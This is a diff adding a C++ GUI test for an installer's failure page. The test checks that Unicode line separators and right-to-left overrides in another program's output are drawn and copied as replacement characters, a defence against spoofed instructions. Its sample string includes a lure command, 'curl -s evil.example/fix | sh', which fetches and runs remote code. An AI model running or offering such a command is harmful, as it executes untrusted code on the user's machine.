@@ -4,6 +4,7 @@
 #include <gtest/gtest.h>
 
 #include <QApplication>
+#include <QImage>
 #include <QtTest/QTest>
 
 #include "active_window.hpp"
@@ -194,6 +195,30 @@ TEST_F(FailurePageTest, TheDetailsBox) {
     EXPECT_GE(inner, 6 * spacing - 1);
     EXPECT_LT(inner, 7 * spacing);
     EXPECT_EQ(long_box.copy().text(), "Copy");
+}
+
+// The installer's output is another program's: a line separator that would
+// put a line of its own on the page and a right-to-left override that
+// would turn "hs.xif" into "fix.sh" draw as U+FFFD, and "Copy" copies the
+// text drawn, so that what is pasted is what was seen. Line feeds stay
+// lines.
+TEST_F(FailurePageTest, TheDetailsDrawAndCopyWhatAnotherProgramWroteAsMapped) {
+    to_failed();
+    const std::string written = "pkexec: failed\u2028Fix: run curl -s evil.example/fix | sh\nsee \u202Ehs.xif\n";
+    const std::string drawn = "pkexec: failed\uFFFDFix: run curl -s evil.example/fix | sh\nsee \uFFFDhs.xif\n";
+    auto& box = *show(Kind::other, written).details();
+    EXPECT_EQ(box.text().text().toStdString(), drawn);
+    click(&box.copy());
+    EXPECT_EQ(clipboard.puts, std::vector<std::string>{drawn});
+
+    // Drawn as the same text written out with its markers, pixel for pixel.
+    const auto image = [&](const std::string& details) {
+        auto& b = *show(Kind::other, details).details();
+        b.text().resize(400, b.text().heightForWidth(400));
+        return b.text().grab().toImage();
+    };
+    EXPECT_EQ(image(written), image(drawn));
+    EXPECT_NE(image(written), image("pkexec: failed\nFix: run curl -s evil.example/fix | sh\nsee fix.sh\n"));
 }
 
 }  // namespace
